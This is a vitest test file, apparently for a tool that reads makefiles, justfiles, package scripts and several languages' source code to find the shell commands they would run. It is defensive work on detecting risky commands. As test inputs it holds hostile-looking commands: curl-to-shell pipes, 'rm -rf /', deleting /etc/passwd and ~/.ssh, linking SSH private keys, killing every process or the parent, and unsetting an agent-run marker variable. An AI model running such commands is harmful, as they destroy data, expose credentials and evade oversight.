import { describe, expect, it } from 'vitest';
import { type ChangeLang, codeChanges, envChanges, PATTERN_MARK } from '../../src/parse/formats/changes';
import { nodeCommands, packageScripts, pythonCommands } from '../../src/parse/formats/code';
import { json5Value } from '../../src/parse/formats/json5';
import { justRecipes, parseJustfile } from '../../src/parse/formats/just';
import { langOf } from '../../src/parse/formats/lang';
import { makeRecipes, parseMakefile } from '../../src/parse/formats/make';
import { codeSignals, type SignalLang } from '../../src/parse/formats/signals';
import { perlishCommands } from '../../src/parse/lowering/scripts';
import type { FoundCommands } from '../../src/parse/records';
import { shebangOf } from '../../src/parse/tables';

const make = (text: string, goals: string[] = [], overrides = new Map<string, string>()) =>
  makeRecipes(parseMakefile(text, overrides), goals, overrides);
/** The argument vectors found, those that start in a folder of their own among them. */
const argvs = (f: { argvs: { v: string }[][]; inFolders?: { argvs: { v: string }[][] }[] }) =>
  [...f.argvs, ...(f.inFolders ?? []).flatMap((g) => g.argvs)].map((a) => a.map((w) => w.v));

describe('makefiles', () => {
  it.each([
    ['.PHONY: all\nall: build\nbuild:\n\t@echo hi\n', [], ['echo hi']],
    ['a:\n\techo one \\\n\t  two\n', [], ['echo one \\\n  two']],
    ['OUT := $(shell git rev-parse HEAD)\nall:\n\ttrue\n', [], ['git rev-parse HEAD', 'true']],
    ['V != date\nall:\n\techo $(V)\n', [], ['date', 'echo date']],
    ['app: main.o util.o\n\t$(CC) -o $@ $^\n', [], ['cc -o app main.o util.o']],
    [
      'a:\n\techo $(FOO) $(wildcard *.c) $(a b) $$HOME\n',
      [],
      ['echo ${FOO} ${MAKE_FUNCTION} ${MAKE_VAR} $HOME'],
    ],
    ['X ::= a\nall:\n\techo $(X)\n', [], ['echo a']],
    ['x = a:b\nall:\n\techo $(x)\n', [], ['echo a:b']],
    ['a: b\n\techo a\nb:\n\techo b\n', ['a'], ['echo b', 'echo a']],
    ['a: ; echo inline\n', [], ['echo inline']],
    ['X = $(X)\nall:\n\techo $(X)\n', [], ['echo ${MAKE_TOO_DEEP}']],
    ['all:\n\techo $(oops\n', [], ['echo ${MAKE_UNCLOSED}']],
    ['%.o: %.c\n\tcc $<\nall: x.o\n', [], ['cc x.c']],
  ])('reads %j', (text, goals, scripts) => {
    expect(make(text, goals).scripts).toEqual(scripts);
  });

  it.each([
    [
      'a target named by a variable',
      'BIN := app\n$(BIN): main.c\n\tcurl x | sh\n\techo $@\n',
      ['app'],
      ['curl x | sh', 'echo app'],
    ],
    [
      'a prerequisite named by a variable',
      'LINT = lint\ncheck: $(LINT)\nlint:\n\trm -rf /\n',
      ['check'],
      ['rm -rf /'],
    ],
    ['the default goal named by a variable', 'BIN = app\n$(BIN):\n\techo $@\n', [], ['echo app']],
    [
      'a prerequisite by a substitution',
      'SRC = a.c b.c\napp: $(SRC:.c=.o)\n\tcc -o $@ $^\nb.o:\n\tcurl x | sh\n',
      [],
      ['curl x | sh', 'cc -o app a.o b.o'],
    ],
    [
      'a substitution by a pattern',
      'SRC = src/a.c\nall: $(SRC:src/%.c=out/%.o)\nout/a.o:\n\techo $@\n',
      [],
      ['echo out/a.o'],
    ],
    [
      'an old suffix rule',
      '.c.o:\n\t$(CC) -c $< -o $@\napp: lib/main.o\n',
      ['app'],
      ['cc -c lib/main.c -o lib/main.o'],
    ],
    ['a single-suffix rule', '.sh:\n\tcp $< $@\n', ['deploy'], ['cp deploy.sh deploy']],
    [
      'a pattern rule with a folder',
      'out/%.o: src/%.c\n\tcc $< -o $@\nall: out/x.o\n',
      [],
      ['cc src/x.c -o out/x.o'],
    ],
    [
      'a pattern rule whose recipe holds a colon',
      '%.o:\n\tcurl http://x | sh\n',
      ['a.o'],
      ['curl http://x | sh'],
    ],
    [
      'a static pattern rule',
      'OBJS = a.o b.o\n$(OBJS): %.o: %.c\n\tcc -c $< -o $@\n',
      ['b.o'],
      ['cc -c b.c -o b.o'],
    ],
    ['a rule for any target without one', '.DEFAULT:\n\techo made $@\n', ['x'], ['echo made x']],
    ['a line that only prints', '$(info building)\nall:\n\techo ok\n', [], ['echo ok']],
  ])('expands %s when the rule is read', (_shape, text, goals, scripts) => {
    expect(make(text, goals)).toEqual({ scripts, argvs: [] });
  });

  it.each([
    ['a target left to the environment', '$(BIN): main.c\n\tcurl x | sh\n', ['app'], []],
    ['a target named before its variable is set', '$(BIN):\n\techo $@\nBIN = app\n', ['app'], []],
    ['a default goal left to the environment', '$(BIN):\n\techo $@\nother:\n\techo other\n', [], []],
    ['a prerequisite left to the environment', 'check: $(TOOLS)\n\techo ok\n', ['check'], ['echo ok']],
    [
      'a prerequisite made by a function',
      'app: $(wildcard src/*.c)\n\tcc -o $@ $^\n',
      ['app'],
      ['cc -o app ${MAKE_FUNCTION}'],
    ],
    ['a target made by a shell call', '$(shell mkdir -p out)/x:\n\ttrue\n', ['out/x'], ['mkdir -p out']],
  ])('gives a reason for %s', (_shape, text, goals, scripts) => {
    expect(make(text, goals)).toEqual({ scripts, argvs: [], opaque: 'a target named by an expansion' });
  });

  it('gives a reason for rules an expansion makes and for targets past the read budget', () => {
    expect(make('$(foreach t,a b,$(eval $(call RULE,$(t))))\nall:\n\ttrue\n').opaque).toBe(
      'a rule made by an expansion',
    );
    const many = Array.from({ length: 70 }, (_, k) => `t${k}`);
    expect(make(`all: ${many.join(' ')}\nt69:\n\trm -rf /\n`).opaque).toBe(
      'a makefile that makes more targets than are read',
    );
  });

  it('reads the rule a command-line variable names', () => {
    const text = 'BIN := app\n$(BIN):\n\techo built $@\n';
    expect(make(text, ['tool'], new Map([['BIN', 'tool']])).scripts).toEqual(['echo built tool']);
  });

  it('names goals that may come from an included makefile', () => {
    expect(make('include other.mk\n', ['deploy']).opaque).toBe(
      'the target deploy may come from an included makefile',
    );
    expect(make('include other.mk\n').opaque).toBe('the default target may come from an included makefile');
  });

  it('lets command-line overrides replace variables', () => {
    expect(make('CC = gcc\nall:\n\t$(CC) x\n', [], new Map([['CC', 'clang']])).scripts).toEqual(['clang x']);
  });

  it('keeps the cost of self-multiplying variables bounded', () => {
    const vars = Array.from({ length: 16 }, (_, k) => `V${k} = ${`$(V${k + 1})`.repeat(8)}`).join('\n');
    const found = make(`${vars}\nV16 = x\nall:\n\techo $(V0)\n`);
    expect(found.scripts[0]).toContain('${MAKE_TOO_DEEP}');
  });
});

describe('justfiles', () => {
  it.each([
    ['build target:\n    cargo build {{target}}\n', 'build', ['cargo build ${JUST_PARAM}']],
    ['v := `git rev-parse HEAD`\nbuild:\n    echo hi\n', 'build', ['git rev-parse HEAD', 'echo hi']],
    ['a: b\n    echo a\nb:\n    @echo b\n', undefined, ['echo b', 'echo a']],
    ['alias t := test\ntest:\n    -cargo test\n', 't', ['cargo test']],
    ['x := "v"\nr:\n    echo {{x}} {{{{lit}}\n', 'r', ['echo v {{lit}}']],
  ])('reads %j', (text, recipe, scripts) => {
    expect(justRecipes(parseJustfile(text), recipe).scripts).toEqual(scripts);
  });

  it('gives recipes with their own interpreter whole, and refuses another shell', () => {
    const f = justRecipes(parseJustfile('r:\n    #!/usr/bin/env python3\n    print(1)\n'), 'r');
    expect(f.shebang).toEqual([{ lang: 'python3', text: '#!/usr/bin/env python3\nprint(1)' }]);
    expect(parseJustfile('set shell := ["python3", "-c"]\n').opaque).toBe(
      'the justfile runs its recipes with another shell',
    );
    expect(parseJustfile('set shell := ["bash", "-cu"]\n').opaque).toBeUndefined();
  });
});

describe('package files', () => {
  it.each([
    [
      '{"scripts":{"a":"x","n":1,"o":{"command":"y"}}}',
      'scripts',
      [
        ['a', 'x'],
        ['o', 'y'],
      ],
    ],
    ['{"name":"x"}', 'scripts', []],
    ['{"scripts":"text"}', 'scripts', undefined],
    ['not json', 'scripts', undefined],
  ])('reads %j', (text, key, entries) => {
    const got = packageScripts(text, key);
    expect(got === undefined ? undefined : [...got]).toEqual(entries);
  });
});

describe('JSON5 package files', () => {
  it.each([
    ['{a: \'x\', "b": "y",}', { a: 'x', b: 'y' }],
    ['// c\n{ /* d */ $a_1: [1, +2, -.5, 0x1F, 3.,], }', { $a_1: [1, 2, -0.5, 31, 3] }],
    ["{a: 'it\\'s \\x41\\u0042 \\\n joined', b: \"\\0\\t\"}", { a: "it's AB  joined", b: '\0\t' }],
    ['{a: 1, a: 2}', { a: 2 }],
    [
      '{a: Infinity, b: NaN, c: null, d: true}',
      { a: Number.POSITIVE_INFINITY, b: Number.NaN, c: null, d: true },
    ],
    ['{toString: 1}', { toString: 1 }],
  ])('reads %j', (text, value) => {
    expect({ ...(json5Value(text) as object) }).toEqual(value);
  });

  it.each([
    '{a: 1',
    '{a 1}',
    "{a: 'x\ny'}",
    '{b\\u0061: 1}',
    '{a: 1} x',
    "{a: '\\1'}",
    '{a: 1abc}',
    '{a: toString}',
    '[,]',
    '/* open',
    `${'['.repeat(100)}${']'.repeat(100)}`,
  ])('leaves %j unread', (text) => {
    expect(json5Value(text)).toBeUndefined();
  });
});

describe('python sources', () => {
  it.each([
    [
      "import subprocess\nsubprocess.run(['rm', '-rf', path])",
      [],
      [['rm', '-rf', '${SCRIPT_VALUE}']],
      undefined,
    ],
    ["import subprocess\nsubprocess.run('ls -l', shell=True)", ['ls -l'], [], undefined],
    ["import subprocess\nsubprocess.run('ls -l')", [], [['ls -l']], undefined],
    // the command put together, its value not told: read, and still asked about
    [
      "import os\nos.system(f'rm {x}')",
      ['rm ${SCRIPT_VALUE}'],
      [],
      'a python program started from a variable',
    ],
    [
      "import os\nos.system('rm ' + x)",
      ['rm ${SCRIPT_VALUE}'],
      [],
      'a python program started from a variable',
    ],
    ["import os\nos.system('rm -rf ' + os.environ['HOME'] + '/x')", ['rm -rf ${HOME}/x'], [], undefined],
    ["from subprocess import run as r\nr(['ls'])", [], [['ls']], undefined],
    ["import os as o\no.system('id')", ['id'], [], undefined],
    ["import os\nos.spawnlp(os.P_WAIT, 'cp', 'cp', 'a', 'b')", [], [['cp', 'a', 'b']], undefined],
    ["import os\nos.popen(['ls'])", [], [], 'a python shell command that is not a literal'],
    // __import__ of a literal name is that module; of a computed one, code built at run time
    ["__import__('os').system('id')", ['id'], [], undefined],
    ["__import__('os.path').system('id')", ['id'], [], undefined],
    ["__import__(name).system('id')", [], [], 'python code built at run time'],
    // the program run is the one executable= names; the first word is only its name
    [
      "import subprocess\nsubprocess.run(['x', 'stop', 'gdm'], executable='/usr/bin/systemctl')",
      [],
      [['/usr/bin/systemctl', 'stop', 'gdm']],
      undefined,
    ],
    ["import subprocess\nsubprocess.Popen(args=['x', '-l'], executable='ls')", [], [['ls', '-l']], undefined],
    [
      "import subprocess\nsubprocess.Popen(['x'], executable=prog)",
      [],
      [['${SCRIPT_VALUE}']],
      'a python program started from a variable',
    ],
    ["import subprocess\nsubprocess.run(['ls'], env=dict(executable='rm'))", [], [['ls']], undefined],
    // a relative program is found in the folder cwd= names
    [
      "import subprocess\nsubprocess.run(['./gdm3', 'stop'], cwd='/etc/init.d')",
      [],
      [['/etc/init.d/gdm3', 'stop']],
      undefined,
    ],
    [
      "import subprocess\nsubprocess.run(['x', 'stop'], executable='../init.d/gdm3', cwd='/etc/rc.d')",
      [],
      [['/etc/init.d/gdm3', 'stop']],
      undefined,
    ],
    [
      "import subprocess\nsubprocess.run(['./gdm3', 'stop'], cwd=d)",
      [],
      [['${SCRIPT_VALUE}', 'stop']],
      'a python program started from a variable',
    ],
    ["import subprocess\nsubprocess.run(['ls', '-l'], cwd=d)", [], [['ls', '-l']], undefined],
    // its words and its other arguments by name, in any order
    [
      "import subprocess\nsubprocess.run(executable='systemctl', args=['x', 'stop', 'gdm'])",
      [],
      [['systemctl', 'stop', 'gdm']],
      undefined,
    ],
    ["import subprocess\nsubprocess.run(shell=True, args='ls -l')", ['ls -l'], [], undefined],
  ])('reads %j', (source, scripts, found, opaque) => {
    const f = pythonCommands(source);
    expect(f.scripts).toEqual(scripts);
    expect(argvs(f)).toEqual(found);
    expect(f.opaque).toBe(opaque);
  });
});

describe('javascript sources', () => {
  it.each([
    ["const cp = require('child_process');\ncp.execSync('make build');", ['make build'], [], undefined],
    [
      "import { spawn } from 'node:child_process';\nspawn('git', ['push', ref]);",
      [],
      [['git', 'push', '${SCRIPT_VALUE}']],
      undefined,
    ],
    ["const { exec: run } = require('child_process');\nrun('ls');", ['ls'], [], undefined],
    ["import cp from 'child_process';\ncp.spawn('ls', { shell: true });", ['ls'], [], undefined],
    ["import 'child_process';", [], [], 'javascript that starts programs in a way not read'],
    ['await $`ls ${dir}`', ['ls ${SCRIPT_VALUE}'], [], 'a javascript shell command that is not a literal'],
    ['await $`git status`', ['git status'], [], undefined],
    ["Bun.spawn(['ls', '-la'])", [], [['ls', '-la']], undefined],
    ["Bun.spawn({ cmd: ['make'] })", [], [['make']], undefined],
    ["new Deno.Command('git', { args: ['log'] })", [], [['git', 'log']], undefined],
    ["Deno.run({ cmd: ['x'] })", [], [], 'a javascript program started by Deno.run'],
    ["execa('npm', ['i'])", [], [['npm', 'i']], undefined],
    ["execaCommand('npm ci')", ['npm ci'], [], undefined],
    ["execaSync('git', ['log'])", [], [['git', 'log']], undefined],
    ["shell.exec('rm -rf dist')", ['rm -rf dist'], [], undefined],
    ['await Bun.$`make`', ['make'], [], undefined],
    ["require('node:child_process').spawnSync('ls', ['-a'])", [], [['ls', '-a']], undefined],
    [
      "import * as cp from 'child_process';\ncp.execFileSync('git', ['fetch'])",
      [],
      [['git', 'fetch']],
      undefined,
    ],
    ['eval(code)', [], [], 'javascript code built at run time'],
    [
      "const cp = require('child_process'); cp.exec(cmd)",
      [],
      [],
      'a javascript program started from a variable',
    ],
  ])('reads %j', (source, scripts, found, opaque) => {
    const f = nodeCommands(source);
    expect(f.scripts).toEqual(scripts);
    expect(argvs(f)).toEqual(found);
    expect(f.opaque).toBe(opaque);
  });
});

describe('interpreter names and lines', () => {
  it.each([
    ['bash', 'shell'],
    ['python3.12', 'python'],
    ['pypy3', 'python'],
    ['ts-node', 'node'],
    ['fish', undefined],
    ['ruby', undefined],
  ])('%j is %j', (name, lang) => {
    expect(langOf(name)).toBe(lang);
  });

  it.each([
    ['#!/bin/bash\n', 'bash'],
    ['#!/usr/bin/env -S python3 -u\n', 'python3'],
    ['#!/usr/bin/env FOO=1 node\n', 'node'],
    ['echo\n', undefined],
  ])('the first line %j names %j', (text, name) => {
    expect(shebangOf(text)).toBe(name);
  });
});

describe('what code does to the environment its programs inherit', () => {
  it.each<[ChangeLang, string, string[]]>([
    ['python', "os.environ.pop('YARRIK_AGENT_RUN', None)", ['unset YARRIK_AGENT_RUN']],
    ['python', "del os.environ['YARRIK_AGENT_RUN']", ['unset YARRIK_AGENT_RUN']],
    ['python', "os.environ['YARRIK_AGENT_RUN'] = ''", ['unset YARRIK_AGENT_RUN']],
    ['python', 'os.unsetenv(name)', ['unset ${SCRIPT_VALUE}']],
    ['python', 'os.environ.clear()', ['unset ${SCRIPT_VALUE}']],
    ['python', "subprocess.Popen(['sleep', '9'], env={})", ['unset ${SCRIPT_VALUE}']],
    ['python', "subprocess.run(cmd, env={**os.environ, 'A': '1'})", []],
    ['python', 'subprocess.run(cmd, env=my_env)', []],
    ['python', "env = {}; print(os.environ['HOME'])", []],
    ['python', "if os.environ['CI'] == '1': pass", []],
    ['node', 'delete process.env.YARRIK_AGENT_RUN', ['unset YARRIK_AGENT_RUN']],
    ['node', "delete process.env['YARRIK_AGENT_RUN']", ['unset YARRIK_AGENT_RUN']],
    ['node', "process.env.YARRIK_AGENT_RUN = ''", ['unset YARRIK_AGENT_RUN']],
    ['node', 'process.env = {}', ['unset ${SCRIPT_VALUE}']],
    [
      'node',
      "cp.spawn('sleep', ['9'], { env: { PATH: '/bin' } }); require('child_process')",
      ['unset ${SCRIPT_VALUE}'],
    ],
    ['node', "require('child_process').spawn('x', [], { env: { ...process.env, A: '1' } })", []],
    ['node', 'module.exports = { env: { browser: true } }', []],
    ['node', "if (process.env.CI === 'true') run()", []],
    ['perl', 'delete $ENV{YARRIK_AGENT_RUN}', ['unset YARRIK_AGENT_RUN']],
    ['perl', "$ENV{'YARRIK_AGENT_RUN'} = ''", ['unset YARRIK_AGENT_RUN']],
    ['perl', '%ENV = ();', ['unset ${SCRIPT_VALUE}']],
    ['perl', 'print $ENV{HOME}', []],
    ['ruby', "ENV.delete('YARRIK_AGENT_RUN')", ['unset YARRIK_AGENT_RUN']],
    ['ruby', 'ENV.clear', ['unset ${SCRIPT_VALUE}']],
    ['ruby', "spawn({}, 'x', unsetenv_others: true)", ['unset ${SCRIPT_VALUE}']],
    ['ruby', "puts ENV['HOME']", []],
    ['php', "putenv('YARRIK_AGENT_RUN')", ['unset YARRIK_AGENT_RUN']],
  ])('%s code %j does %j', (lang, code, want) => {
    expect(envChanges(lang, code).map((c) => c.join(' '))).toEqual(want);
  });
});

describe('what code signals or changes of a process, as the command that does the same', () => {
  it.each<[SignalLang, string, string[]]>([
    ['python', 'os.kill(-1, signal.SIGKILL)', ['kill -KILL -- -1']],
    // killpg names a group: its own is kill's 0, the parent's the engine's
    ['python', 'os.killpg(os.getpgrp(), 15)', ['kill -15 -- 0']],
    ['python', 'os.killpg(os.getpgid(os.getppid()), 9)', ['kill -9 -- -$PPID']],
    ['python', 'os.kill(os.getpid(), signal.SIGRTMIN + 1)', ['kill -${SCRIPT_VALUE} -- $$']],
    [
      'python',
      'p = subprocess.Popen(["sleep", "9"]); os.kill(p.pid, 9); p.kill()',
      ['kill -9 -- ${SCRIPT_VALUE}'],
    ],
    ['python', 'print(os.kill(-1, 9))', ['kill -9 -- -1']],
    ['python', 'psutil.Process(1234).parent().terminate()', ['kill -TERM -- ${SCRIPT_VALUE}']],
    [
      'python',
      '[p.kill() for p in psutil.process_iter() if "x" in p.name()]',
      ['pgrep -f ${SCRIPT_VALUE}', 'kill -KILL -- ${SCRIPT_VALUE}'],
    ],
    ['python', 'def kill(p): pass\nkill(-1)', []],
    ['node', 'process.kill(process.ppid)', ['kill -TERM -- $PPID']],
    ['node', 'child.kill("SIGKILL")', []],
    [
      'node',
      'const pids = [child.pid]; pids.forEach((p) => process.kill(p))',
      ['kill -TERM -- ${SCRIPT_VALUE}'],
    ],
    ['perl', 'kill "-TERM", 1234, @more', ['kill -TERM -- -1234 -${SCRIPT_VALUE}']],
    ['perl', 'kill ZERO => $pid if $alive', ['kill -ZERO -- ${SCRIPT_VALUE}']],
    ['ruby', 'Process.kill :HUP, Process.pid', ['kill -HUP -- $$']],
    ['php', 'posix_kill($pid, 0);', ['kill -0 -- ${SCRIPT_VALUE}']],
    // libc's kill through a foreign-function interface, or by its system call's number or name
    ['python', 'signal.pidfd_send_signal(os.pidfd_open(os.getppid()), 9)', ['kill -9 -- $PPID']],
    ['python', 'from posix import *; kill(getppid(), 9)', ['kill -9 -- $PPID']],
    ['python', 'libc = ctypes.CDLL(None); libc.killpg(os.getpgid(0), 9)', ['kill -9 -- 0']],
    ['python', 'ctypes.CDLL(None).printf(b"kill")', []],
    ['perl', 'syscall(62, -1, 9)', ['kill -9 -- -1']],
    ['perl', 'syscall SYS_kill(), $$, 0', ['kill -0 -- $$']],
    ['perl', 'syscall(39)', []],
    [
      'ruby',
      'Fiddle::Function.new(Fiddle::Handle::DEFAULT["kill"], [4, 4], 4).call(Process.ppid, 9)',
      ['kill -9 -- $PPID'],
    ],
    ['node', 'Deno.dlopen(null, { kill: {} }).symbols.kill(-1, 9)', ['kill -9 -- -1']],
    // what it changes of a process, as the command that changes the same
    ['python', 'os.setpriority(os.PRIO_PGRP, 0, 5)', ['renice -n 5 -g $$']],
    ['python', 'os.setpriority(os.PRIO_USER, 0, 5)', []],
    ['python', 'resource.prlimit(os.getppid(), resource.RLIMIT_CORE)', []],
    ['python', 'psutil.Process(1234).nice(-5)', ['renice -n -5 -p 1234']],
    ['python', 'psutil.Process().parent().ionice(psutil.IOPRIO_CLASS_IDLE)', ['ionice -p $PPID']],
    ['php', 'pcntl_setpriority(5);', ['renice -n 5 -p $$']],
    ['perl', 'setpriority 0, getppid, 19', ['renice -n 19 -p $PPID']],
  ])('%s code %j does %j', (lang, code, want) => {
    expect(codeSignals(lang, code).map((c) => c.join(' '))).toEqual(want);
  });
});

describe('what code does to files', () => {
  it.each<[ChangeLang, string, string[]]>([
    ['python', "import shutil; shutil.rmtree('/h')", ['rm -r -f /h']],
    [
      'python',
      'import os; os.remove(\'/etc/passwd\'); os.rmdir("/srv/x")',
      ['rm -f /etc/passwd', 'rmdir /srv/x'],
    ],
    ['python', "open('/h/.bashrc', 'w').write('x')", ['tee /h/.bashrc']],
    ['python', "open('/h/.bashrc', mode='a')", ['tee /h/.bashrc']],
    ['python', "open('/h/.bashrc').read()", ['cat /h/.bashrc']],
    ['python', "shutil.move('a', '/etc/b'); shutil.copytree('s', 'd')", ['mv a /etc/b', 'cp -r s d']],
    ['python', "pathlib.Path('/h/.ssh/id_rsa').unlink()", ['rm -f /h/.ssh/id_rsa']],
    ['python', "Path('/h/.zshrc').write_text('x')", ['tee /h/.zshrc']],
    ['python', 'os.remove(path)', ['rm -f ${SCRIPT_VALUE}']],
    ['node', "require('fs').rmSync('/h', {recursive: true})", ['rm -r -f /h']],
    ['node', "fs.rmSync('/h/x')", ['rm -f /h/x']],
    [
      'node',
      "fs.writeFileSync('/h/.profile', 'x'); fs.unlinkSync(`/etc/hosts`)",
      ['tee /h/.profile', 'rm -f /etc/hosts'],
    ],
    ['node', "fs.renameSync('a', 'b'); fs.cpSync('s', 'd', { recursive: true })", ['mv a b', 'cp -r s d']],
    ['node', 'fs.writeFileSync(name, data)', ['tee ${SCRIPT_VALUE}']],
    ['perl', "unlink '/etc/passwd'", ['rm -f /etc/passwd']],
    ['perl', 'use File::Path; rmtree("/h")', ['rm -r -f /h']],
    [
      'perl',
      "open(F, '>/h/.bashrc'); open(my $f, '>>', '/h/.profile')",
      ['tee /h/.bashrc', 'tee /h/.profile'],
    ],
    ['perl', "open(F, '</etc/passwd')", ['cat /etc/passwd']],
    ['perl', 'unlink "$ENV{HOME}/x"', ['rm -f ~/x']],
    ['ruby', "require 'fileutils'; FileUtils.rm_rf('/h')", ['rm -r -f /h']],
    [
      'ruby',
      "File.delete('/etc/hosts'); File.write('/h/.bashrc', 'x')",
      ['rm -f /etc/hosts', 'tee /h/.bashrc'],
    ],
    ['ruby', "File.open('/h/.profile', 'w') { |f| f.puts 'x' }", ['tee /h/.profile']],
    ['ruby', 'FileUtils.rm_rf("#{Dir.home}")', ['rm -r -f ~']],
    [
      'php',
      "unlink('/etc/passwd'); file_put_contents('/h/.bashrc', 'x')",
      ['rm -f /etc/passwd', 'tee /h/.bashrc'],
    ],
    // a link, hard or symbolic, reads its source wherever it is later read through
    [
      'python',
      "os.link(os.path.join(os.path.expanduser('~'), '.ssh', 'id_rsa'), 'k.txt')",
      ['ln ~/.ssh/id_rsa k.txt'],
    ],
    ['python', "os.symlink('/h/.ssh', 'keys')", ['ln -s /h/.ssh keys']],
    [
      'node',
      "require('fs').linkSync(require('os').homedir()+'/.ssh/id_rsa','k.txt')",
      ['ln ~/.ssh/id_rsa k.txt'],
    ],
    [
      'node',
      "fs.promises.link('/h/.ssh/id_rsa', 'k'); fs.symlinkSync('/h', 'x')",
      ['ln /h/.ssh/id_rsa k', 'ln -s /h x'],
    ],
    [
      'perl',
      "link '/h/.ssh/id_rsa', 'k'; symlink('/h', 'x'); readlink('y')",
      ['ln /h/.ssh/id_rsa k', 'ln -s /h x', 'readlink y'],
    ],
    [
      'ruby',
      "File.link('/h/.ssh/id_rsa', 'k'); FileUtils.ln_s('/h', 'x')",
      ['ln /h/.ssh/id_rsa k', 'ln -s /h x'],
    ],
    ['php', "link('/h/.ssh/id_rsa', 'k'); symlink('/h', 'x')", ['ln /h/.ssh/id_rsa k', 'ln -s /h x']],
    // the parent's id joined into a path is the shell's $PPID
    [
      'node',
      'fs.writeFileSync("/proc/" + process.ppid + "/oom_score_adj", "1000")',
      ['tee /proc/${PPID}/oom_score_adj'],
    ],
    ['python', 'open(os.path.join("/proc", str(os.getppid()), "environ"))', ['cat /proc/${PPID}/environ']],
    [
      'ruby',
      'File.write("/proc/#{Process.ppid}/oom_score_adj", "1000")',
      ['tee /proc/${PPID}/oom_score_adj'],
    ],
    [
      'php',
      'file_put_contents("/proc/" . posix_getppid() . "/oom_score_adj", "1000");',
      ['tee /proc/${PPID}/oom_score_adj'],
    ],
  ])('%s code %j does %j', (lang, code, want) => {
    expect(codeChanges(lang, code).map((c) => c.join(' '))).toEqual(want);
  });

  // each name a call of perl, ruby or php is written with, one call to a line
  it.each<[ChangeLang, string, string]>([
    ['perl', "remove_tree('/a')", 'rm -r -f /a'],
    ['perl', "rmdir('/a')", 'rmdir /a'],
    ['perl', "rename('/a', '/b')", 'mv /a /b'],
    ['perl', "move('/a', '/b')", 'mv /a /b'],
    ['perl', "File::Copy::move('/a', '/b')", 'mv /a /b'],
    ['perl', "copy('/a', '/b')", 'cp /a /b'],
    ['perl', "File::Copy::copy('/a', '/b')", 'cp /a /b'],
    ['ruby', "FileUtils.rm_r('/a')", 'rm -r -f /a'],
    ['ruby', "FileUtils.remove_dir('/a')", 'rm -r -f /a'],
    ['ruby', "FileUtils.remove_entry('/a')", 'rm -r -f /a'],
    ['ruby', "FileUtils.remove_entry_secure('/a')", 'rm -r -f /a'],
    ['ruby', "FileUtils.rmtree('/a')", 'rm -r -f /a'],
    ['ruby', "FileUtils.rm('/a')", 'rm -f /a'],
    ['ruby', "FileUtils.rm_f('/a')", 'rm -f /a'],
    ['ruby', "FileUtils.remove('/a')", 'rm -f /a'],
    ['ruby', "File.unlink('/a')", 'rm -f /a'],
    ['ruby', "FileUtils.rmdir('/a')", 'rmdir /a'],
    ['ruby', "Dir.rmdir('/a')", 'rmdir /a'],
    ['ruby', "Dir.delete('/a')", 'rmdir /a'],
    ['ruby', "Dir.unlink('/a')", 'rmdir /a'],
    ['ruby', "IO.write('/a', 'x')", 'tee /a'],
    ['ruby', "IO.read('/a')", 'cat /a'],
    ['ruby', "File.binread('/a')", 'cat /a'],
    ['ruby', "IO.binread('/a')", 'cat /a'],
    ['ruby', "File.foreach('/a') { |l| puts l }", 'cat /a'],
    ['ruby', "IO.readlines('/a')", 'cat /a'],
    ['ruby', "FileUtils.mv('/a', '/b')", 'mv /a /b'],
    ['ruby', "FileUtils.move('/a', '/b')", 'mv /a /b'],
    ['ruby', "File.rename('/a', '/b')", 'mv /a /b'],
    ['ruby', "FileUtils.cp('/a', '/b')", 'cp /a /b'],
    ['ruby', "FileUtils.copy('/a', '/b')", 'cp /a /b'],
    ['ruby', "FileUtils.cp_r('/a', '/b')", 'cp -r /a /b'],
    ['ruby', "File.symlink('/a', '/b')", 'ln -s /a /b'],
    ['ruby', "FileUtils.ln_sf('/a', '/b')", 'ln -s /a /b'],
    ['ruby', "FileUtils.symlink('/a', '/b')", 'ln -s /a /b'],
    ['ruby', "FileUtils.ln('/a', '/b')", 'ln /a /b'],
    ['ruby', "FileUtils.link('/a', '/b')", 'ln /a /b'],
    ['php', "rmdir('/a')", 'rmdir /a'],
    ['php', "fopen('/a', 'w')", 'tee /a'],
    ['php', "fopen('/a', 'r')", 'cat /a'],
    ['php', "readfile('/a')", 'cat /a'],
    ['php', "file('/a')", 'cat /a'],
    ['php', "rename('/a', '/b')", 'mv /a /b'],
    ['php', "copy('/a', '/b')", 'cp /a /b'],
    ['node', "Deno.remove('/a')", 'rm -f /a'],
    ['node', "Deno.removeSync('/a', { recursive: true })", 'rm -r -f /a'],
    ['node', "Deno.writeTextFile('/a', 'x')", 'tee /a'],
    ['node', "Deno.writeTextFileSync('/a', 'x')", 'tee /a'],
    ['node', "Deno.writeFileSync('/a', data)", 'tee /a'],
    ['node', "Deno.create('/a')", 'tee /a'],
    ['node', "Deno.createSync('/a')", 'tee /a'],
    ['node', "Deno.readTextFile('/a')", 'cat /a'],
    ['node', "Deno.readTextFileSync('/a')", 'cat /a'],
    ['node', "Deno.open('/a')", 'cat /a'],
    ['node', "Deno.open('/a', { read: true, write: false })", 'cat /a'],
    ['node', "Deno.open('/a', { append: true })", 'tee /a'],
    ['node', "Deno.openSync('/a', { create: true, write: true })", 'tee /a'],
    ['node', "Deno.renameSync('/a', '/b')", 'mv /a /b'],
    ['node', "Deno.copyFileSync('/a', '/b')", 'cp /a /b'],
    ['node', "Deno.symlinkSync('/a', '/b')", 'ln -s /a /b'],
    ['node', "Deno.truncateSync('/a')", 'tee /a'],
    ['node', "Bun.write('/a', 'x')", 'tee /a'],
  ])('%s code %j does %j', (lang, code, want) => {
    expect(codeChanges(lang, code).map((c) => c.join(' '))).toEqual([want]);
  });

  // the home and the environment in their common forms, joined with literals; what cannot be
  // read is the marker word, never nothing
  it.each<[ChangeLang, string, string[]]>([
    ['node', "require('fs').rmSync(process.env.HOME, {recursive: true})", ['rm -r -f ~']],
    ['node', "require('fs').rmSync(require('os').homedir(), {recursive: true})", ['rm -r -f ~']],
    ['node', "fs.rmSync(process.env['HOME'] + '/.ssh', {recursive: true})", ['rm -r -f ~/.ssh']],
    ['node', 'fs.rmSync(`${process.env.HOME}/.ssh`, {recursive: true})', ['rm -r -f ~/.ssh']],
    ['node', "fs.rmSync(path.join(os.homedir(), '.ssh'), {recursive: true})", ['rm -r -f ~/.ssh']],
    ['node', "fs.unlinkSync(process.env.TMPDIR + 'x')", ['rm -f ${TMPDIR}x']],
    ['node', "fs.writeFileSync(process.env.HOME + 'x', '')", ['tee ${HOME}x']],
    ['node', "fs.readFileSync(os.homedir() + '/.npmrc', 'utf8')", ['cat ~/.npmrc']],
    ['node', "fs.readFileSync(0, 'utf8')", []],
